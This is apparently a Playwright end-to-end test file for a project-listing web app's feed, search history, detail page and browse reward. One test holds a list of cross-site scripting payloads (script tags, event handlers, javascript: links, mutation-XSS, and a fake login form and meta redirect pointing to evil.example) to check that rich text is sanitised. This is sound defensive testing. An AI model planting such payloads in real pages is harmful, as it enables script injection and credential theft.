import { describe, expect, it } from 'vitest'
import type { Page } from 'playwright-core'
import type { PROJECT } from '../wire/project'
import type { AnswerOf, ListAnswer as ListAnswerOf } from '../wire/record'
import { api, BASE, loggedInPage, newPage, registerAccount, settled, WAITS } from './support'
import { trackRequests } from './pending'

type ListAnswer = ListAnswerOf<AnswerOf<typeof PROJECT>>

/**
 * Selectors are tied to one page frame because several frames can stand in the document at once:
 * after the login redirect the feed is still there under the login page.
 */
const FEED = '.page-frame[data-page="pages/project/index"]'
const INFO = '.page-frame[data-page="pages/project/info"]'

/** Runs `act` and returns the first feed page the page then asked for: the query it sent and the projects answered. */
async function feedAnswer(page: Page, act: () => Promise<unknown>): Promise<{ query: Record<string, string>; ids: number[] }> {
  const answered = page.waitForResponse((r) => {
    const u = new URL(r.url())
    return u.pathname === '/api/cms/project_list' && u.searchParams.get('is_toutiao') !== '2'
  })
  await act()
  const res = await answered
  const body = (await res.json()) as { data: ListAnswer }
  return { query: Object.fromEntries(new URL(res.url()).searchParams), ids: body.data.list.map((p) => Number(p.id)) }
}

/** The feed with the day's announcement closed, and the first list answer it showed. */
async function openFeed() {
  const page = await newPage()
  const first = await feedAnswer(page, () => page.goto(BASE + '/'))
  await page.waitForSelector(`${FEED} [data-test="project-card"]`)
  const close = page.locator('[data-test="notice-close"]')
  // The announcement may not come up at all, so running out of the 5 seconds is swallowed.
  // isVisible then looks once, without waiting, and decides whether there is anything to close.
  await close.waitFor({ timeout: 5000 }).catch(() => {})
  if (await close.isVisible()) await close.click()
  // its fading mask would still take the next tap
  await page.locator('[data-test="notice"]').waitFor({ state: 'detached' })
  return { page, first }
}

/**
 * Compares the ids as JSON text, so number and order both count: for an expected [7,5], the cards
 * 5, 7 do not match, nor does 7 alone. The check runs inside the browser, which is why selector
 * and ids are passed in as an argument. It is repeated until the cards match and fails after 10
 * seconds.
 */
async function waitForIds(page: Page, expected: number[]) {
  await page.waitForFunction(
    ([sel, ids]) => JSON.stringify(Array.from(document.querySelectorAll(sel)).map((e) => Number(e.getAttribute('data-id')))) === JSON.stringify(ids),
    [`${FEED} [data-test="project-card"]`, expected] as const,
    { timeout: 10000 },
  )
}

describe('home feed', () => {
  // other journeys publish meanwhile: the cards are compared with the answer the page itself received
  it('lists the seeded projects; a category tab and a search narrow the list', async () => {
    const { page, first: all } = await openFeed()
    expect(all.query).toMatchObject({ page: '1', pageSize: '20', web_status: '1', categoryId: '0' })
    // The narrowing checks below depend on the seeded data: it has to fill all 20 rows here, while
    // the first category and the search must each return fewer.
    expect(all.ids.length).toBe(20)
    await waitForIds(page, all.ids)

    const categories = (await api<{ list: { id: number; title: string }[] }>('/api/cms/category?type=project')).data.list
    const cat = categories[0]
    const inCategory = await feedAnswer(page, () => page.click(`${FEED} [data-test="tab"]:has-text("${cat.title}")`))
    expect(inCategory.query).toMatchObject({ page: '1', categoryId: String(cat.id) })
    expect(inCategory.ids.length).toBeGreaterThan(0)
    expect(inCategory.ids.length).toBeLessThan(all.ids.length)
    // The old cards may still be up when the answer arrives, so the tags are read after the new
    // cards are in place.
    await waitForIds(page, inCategory.ids)
    const tags = await page.$$eval(`${FEED} [data-test="project-card"] .pc-tag`, (els) => els.map((e) => e.textContent?.trim()))
    // Sets drop the repeats: three cards tagged alike give one member, while a single card of
    // another category adds a second and fails the check.
    expect(new Set(tags)).toEqual(new Set([cat.title]))

    // search words stay in force on the "全部" tab
    const words = '加盟'
    await page.fill('[data-test="search"]', words)
    const searchedInCategory = await feedAnswer(page, () => page.press('[data-test="search"]', 'Enter'))
    expect(searchedInCategory.query).toMatchObject({ page: '1', categoryId: String(cat.id), title: words })
    await waitForIds(page, searchedInCategory.ids)
    const searched = await feedAnswer(page, () => page.click(`${FEED} [data-test="tab"]:has-text("全部")`))
    expect(searched.query).toMatchObject({ page: '1', categoryId: '0', title: words })
    expect(searched.ids.length).toBeLessThan(all.ids.length)
    await waitForIds(page, searched.ids)
    expect(page.errors).toEqual([])
  })

  it('a project opens its detail with body and publisher; the back arrow returns to the same place without reloading', async () => {
    const { page } = await openFeed()
    const feed = page.locator(FEED)
    // The frame element is what scrolls, not the window, so the position is set and read on it.
    await feed.evaluate((el) => el.scrollTo(0, 900))
    await settled(page)
    const top = await feed.evaluate((el) => el.scrollTop)
    // The browser limits scrollTop to the height there is, so the value can be under the 900 asked
    // for. Above 500, a feed that came back at its top would clearly fail the later comparison.
    expect(top).toBeGreaterThan(500)

    // the first card fully inside the screen
    const id = await page.$$eval(`${FEED} [data-test="project-card"]`, (els) => {
      // A click scrolls a partly hidden card into view, which would move the feed away from the
      // noted position. In a window 800 high, a card from 130 to 700 is taken, since 700 is under
      // 720, while one starting at 100 is skipped.
      const el = els.find((e) => {
        const r = e.getBoundingClientRect()
        return r.top > 120 && r.bottom < window.innerHeight - 80
      })
      // With no fitting card this is NaN, which equals no project id, so the lookup below finds
      // nothing and toBeTruthy stops the journey.
      return Number(el?.getAttribute('data-id'))
    })
    const expected = (await api<ListAnswer>('/api/cms/project_list?page=1&pageSize=100&web_status=1')).data.list.find((p) => p.id === id)
    expect(expected).toBeTruthy()

    // Counting starts after the feed has loaded, with the same filter as feedAnswer, so the 0
    // expected at the end means that neither opening the detail nor going back fetched the list
    // again.
    let feedCalls = 0
    page.on('request', (r) => {
      const u = new URL(r.url())
      if (u.pathname === '/api/cms/project_list' && u.searchParams.get('is_toutiao') !== '2') feedCalls++
    })
    await page.click(`${FEED} [data-test="project-card"][data-id="${id}"]`)
    await page.waitForSelector(`${INFO} [data-test="rich-text"] p`)
    await expect(page.locator(`${INFO} [data-test="info-title"]`).textContent()).resolves.toContain(expected!.title)
    await expect(page.locator(`${INFO} [data-test="publisher"]`).textContent()).resolves.toBe(expected!.userMemberUsername)
    expect(new URL(page.url()).pathname).toBe('/pages/project/info')
    await page.screenshot({ path: '/tmp/feed-e2e-info.png' })

    await page.click(`${INFO} [data-test="nav-back"]`)
    // Going back has to remove the detail frame from the document, not just hide it.
    await page.waitForFunction((sel) => !document.querySelector(sel), INFO)
    // Polled, because the scroll position may be restored a moment after the detail frame has
    // gone.
    await expect.poll(() => feed.evaluate((el) => el.scrollTop)).toBe(top)
    await expect(page.locator(`${FEED} [data-test="project-card"][data-id="${id}"]`).isVisible()).resolves.toBe(true)
    expect(feedCalls).toBe(0)
    expect(page.errors).toEqual([])
  })

  it('the contact button of a logged-out viewer asks "请登录"', async () => {
    const { page } = await openFeed()
    await page.click(`${FEED} [data-test="project-card"] >> nth=0`)
    await page.waitForSelector(`${INFO} [data-test="contact"]`)
    await page.click(`${INFO} [data-test="contact"]`)
    const modal = page.locator('[data-test="modal"]')
    await modal.waitFor()
    await expect(modal.textContent()).resolves.toContain('请登录')
    await expect(modal.textContent()).resolves.toContain('您还未登录，请先登录！')
    await page.click('[data-test="modal-confirm"]')
    await page.waitForSelector('.page-frame[data-page="pages/user/login"]')
    // the login page took the detail page's place
    const paths = await page.$$eval('.page-frame', (els) => els.map((e) => e.getAttribute('data-page')))
    // The frames are listed in document order, so this also fixes that the feed lies first and
    // login after it.
    expect(paths).toEqual(['pages/project/index', 'pages/user/login'])
  })
})

describe('search history', () => {
  it('offers the words searched before under the empty box; a tapped word searches, "清空" removes them', async () => {
    const { page } = await openFeed()
    const box = page.locator('[data-test="search"]')
    const panel = page.locator(`${FEED} [data-test="search-history"]`)
    const words = () => page.locator(`${FEED} [data-test="search-history-word"]`).allTextContents()

    for (const w of ['加盟', '   ', '直播', '加盟']) {
      await box.fill(w)
      await feedAnswer(page, () => box.press('Enter'))
    }
    await expect(panel.count()).resolves.toBe(0)
    await box.fill('')
    await box.blur()

    await box.focus()
    await panel.waitFor()
    await expect(panel.locator('h2').textContent()).resolves.toBe('搜索历史')
    await expect(words()).resolves.toEqual(['加盟', '直播'])
    // the first typed character closes it, and emptying the box does not bring it back until the next focus
    await box.pressSequentially('电')
    await panel.waitFor({ state: 'detached' })
    await box.fill('')
    await box.blur()
    await box.focus()
    await panel.waitFor()

    // a tap on a word lands even though the box would lose its focus to it
    const searched = await feedAnswer(page, () => page.locator(`${FEED} [data-test="search-history-word"]`, { hasText: '直播' }).tap())
    expect(searched.query).toMatchObject({ page: '1', title: '直播' })
    await expect(box.inputValue()).resolves.toBe('直播')
    await panel.waitFor({ state: 'detached' })

    // kept on the device: the next start offers them again, newest first
    await page.reload()
    await page.locator(`${FEED} [data-test="project-card"]`).first().waitFor()
    const close = page.locator('[data-test="notice-close"]')
    if (await close.isVisible()) await close.click()
    await page.locator('[data-test="search"]').focus()
    await panel.waitFor()
    await expect(words()).resolves.toEqual(['直播', '加盟'])
    await box.blur()
    await panel.waitFor({ state: 'detached' })

    await box.focus()
    await panel.locator('[data-test="search-history-clear"]').tap()
    await panel.waitFor({ state: 'detached' })
    await box.blur()
    await box.focus()
    await expect(panel.count()).resolves.toBe(0)
    expect(page.errors).toEqual([])
  })
})

/**
 * Entries that carry a handler or script mostly push their own name into __hits, so a failed check
 * tells which one ran. The form, overlay, style and meta entries need no script and are looked for
 * by tag, position and display instead. The first and last paragraphs are harmless text; the last
 * one shows that the body was rendered to its end.
 */
const XSS_BODY = [
  '<p id="marker">正文开始</p>',
  '<script>window.__hits.push("script")</script>',
  '<img src="x" onerror="window.__hits.push(\'onerror\')">',
  '<svg onload="window.__hits.push(\'svg\')"><circle r="4"/></svg>',
  '<svg><a><animate attributeName="href" values="javascript:window.__hits.push(\'animate\')"/><text y="20">svg链接</text></a></svg>',
  '<math><mtext><table><mglyph><style><img src=x onerror="window.__hits.push(\'mglyph\')"></style></mglyph></table></mtext></math>',
  '<a id="bad" href="javascript:window.__hits.push(\'js-link\')">坏链接</a>',
  '<a id="data" href="data:text/html,<script>alert(1)</script>">数据链接</a>',
  '<a id="good" href="https://example.com/offer">官网链接</a>',
  '<details open ontoggle="window.__hits.push(\'toggle\')"><summary>详情</summary></details>',
  '<iframe srcdoc="<script>parent.__hits.push(\'iframe\')</script>"></iframe>',
  '<form action="https://evil.example/steal"><input type="password" name="pw" placeholder="请输入密码"><button>登录</button></form>',
  '<div id="overlay" style="position:fixed;inset:0;z-index:2147483647;background:rgba(255,0,0,.9)">请重新登录</div>',
  '<style>body{display:none !important}</style>',
  '<meta http-equiv="refresh" content="0;url=https://evil.example/">',
  '<p>正文结束，以上内容用于测试富文本安全。</p>',
].join('')

describe('rich-text view in the browser', () => {
  it('runs nothing, covers nothing and still asks before a link opens', async () => {
    const listed = (await api<ListAnswer>('/api/cms/project_list?page=1&pageSize=1&web_status=1')).data.list[0]
    const page = await newPage()
    await page.addInitScript(
      ([record]) => {
        ;(window as unknown as { __hits: string[] }).__hits = []
        if (!sessionStorage.getItem('seeded')) {
          sessionStorage.setItem('seeded', '1')
          localStorage.setItem('q:project_info', JSON.stringify({ v: record }))
          localStorage.setItem('q:noticeTime', JSON.stringify({ v: Date.now() }))
        }
      },
      [{ ...listed, content: XSS_BODY, images: '' }] as const,
    )
    const pictures = trackRequests(page, (r) => r.resourceType() === 'image')
    await page.goto(BASE + '/pages/project/info')
    const body = page.locator(`${INFO} [data-test="rich-text"]`)
    await body.locator('p', { hasText: '正文结束' }).waitFor()
    // the body's pictures have been fetched (or refused), so any handler would have run
    await pictures()

    const hits = () => page.evaluate(() => (window as unknown as { __hits: string[] }).__hits)
    await expect(hits()).resolves.toEqual([])
    const found = await body.evaluate((root) => {
      const bad: string[] = []
      for (const el of Array.from(root.querySelectorAll('*'))) {
        const tag = el.tagName.toLowerCase()
        if (/^(script|style|meta|iframe|form|input|button|svg|math|object|embed)$/.test(tag)) bad.push(tag)
        for (const a of Array.from(el.attributes)) {
          if (a.name.startsWith('on') || /^\s*(javascript|data):/i.test(a.value)) bad.push(`${tag}[${a.name}]`)
        }
        const cs = getComputedStyle(el)
        if (cs.position === 'fixed' || cs.position === 'absolute') bad.push(`${tag}{${cs.position}}`)
      }
      return bad
    })
    expect(found).toEqual([])
    await expect(page.evaluate(() => getComputedStyle(document.body).display)).resolves.not.toBe('none')
    expect(await page.locator('input[type="password"]').count()).toBe(0)

    // the bottom bar is still the thing under the finger
    const bar = await page.locator(`${INFO} [data-test="contact"]`).boundingBox()
    const hit = await page.evaluate(([x, y]) => document.elementFromPoint(x, y)?.closest('[data-test]')?.getAttribute('data-test'), [bar!.x + bar!.width / 2, bar!.y + bar!.height / 2])
    expect(hit).toBe('contact')

    // a neutralised link does nothing; a web link asks first, and opens only on confirm
    await page.click(`${INFO} [data-test="rich-text"] a:has-text("坏链接")`)
    await page.click(`${INFO} [data-test="rich-text"] a:has-text("数据链接")`)
    await settled(page)
    expect(await page.locator('[data-test="modal"]').count()).toBe(0)
    await expect(hits()).resolves.toEqual([])

    // the outside address answers locally: the machine has no way out
    await page.context().route('https://example.com/**', (r) => r.fulfill({ contentType: 'text/html', body: '<title>外部页面</title>' }))
    const opened: string[] = []
    page.context().on('page', (p) => opened.push(p.url()))
    await page.click(`${INFO} [data-test="rich-text"] a:has-text("官网链接")`)
    const modal = page.locator('[data-test="modal"]')
    await modal.waitFor()
    await expect(modal.textContent()).resolves.toContain('是否跳转？')
    await page.click('[data-test="modal-cancel"]')
    await modal.waitFor({ state: 'detached' })
    expect(opened).toEqual([])
    expect(new URL(page.url()).pathname).toBe('/pages/project/info')

    await page.click(`${INFO} [data-test="rich-text"] a:has-text("官网链接")`)
    await modal.waitFor()
    const popup = page.context().waitForEvent('page', { timeout: 5000 })
    await page.click('[data-test="modal-confirm"]')
    const p = await popup
    await p.waitForLoadState()
    expect(p.url()).toBe('https://example.com/offer')
    await p.close()
    expect(new URL(page.url()).pathname).toBe('/pages/project/info')
    await page.screenshot({ path: '/tmp/feed-e2e-xss.png' })
    await expect(hits()).resolves.toEqual([])
    expect(page.errors).toEqual([])
  })
})

interface Box {
  x: number
  y: number
  width: number
  height: number
}
const overlaps = (a: Box, b: Box) => a.x < b.x + b.width && b.x < a.x + a.width && a.y < b.y + b.height && b.y < a.y + a.height

describe('the browse reward beside the contacts', () => {
  it('"浏览项目任务+1" comes up clear of the contact values the viewer opened', async () => {
    const { profile } = await registerAccount({ username: '浏览奖励' })
    expect((await api('/api/usercenter/info', { token: profile.token, body: { wechat: 'wx_viewer01', contact: 'wechat' } })).code).toBe(0)
    type Listed = ListAnswer['list'][number] & { isTop?: number; isToutiao?: number; userVipVip?: number; contact?: string }
    const listed = (await api<{ list: Listed[] }>('/api/cms/project_list?page=1&pageSize=50&web_status=1')).data.list
    // a promoted project shows its contacts without a question
    const project = listed.find((p) => ((p.isTop ?? 0) > 1 || p.isToutiao === 2 || (p.userVipVip ?? 0) > 0) && (p.contact ?? '').includes('wechat'))
    expect(project).toBeDefined()

    const page = await loggedInPage(profile, { noticeSeen: true, clock: true })
    await page.addInitScript((record) => localStorage.setItem('q:project_info', JSON.stringify({ v: record })), project!)
    const task = page.waitForResponse((r) => new URL(r.url()).pathname === '/api/usercenter/task_info')
    await page.goto(BASE + '/pages/project/info')
    await task
    const taskAnsweredAt = Date.now()
    await page.click(`${INFO} [data-test="contact"]`)
    const rows = page.locator(`${INFO} [data-test="contacts"] .info-contacts-row`)
    await rows.first().waitFor()
    // the stand-in refuses a browse reported sooner than its own rule allows
    await expect.poll(() => Date.now() - taskAnsweredAt).toBeGreaterThan(WAITS.browseTaskMinMs)
    await page.clock.fastForward(3000)
    const toast = page.locator('[data-test="toast"]', { hasText: '浏览项目任务+1' })
    await toast.waitFor()
    await settled(page)
    await page.screenshot({ path: '/tmp/feed-e2e-browse-toast.png' })
    const toastBox = (await toast.boundingBox())!
    const rowBoxes = await rows.evaluateAll((els) => els.map((e) => e.getBoundingClientRect().toJSON() as Box))
    expect(rowBoxes.length).toBeGreaterThan(0)
    expect(rowBoxes.filter((b) => overlaps(toastBox, b))).toEqual([])
    expect(page.errors).toEqual([])
  })
})
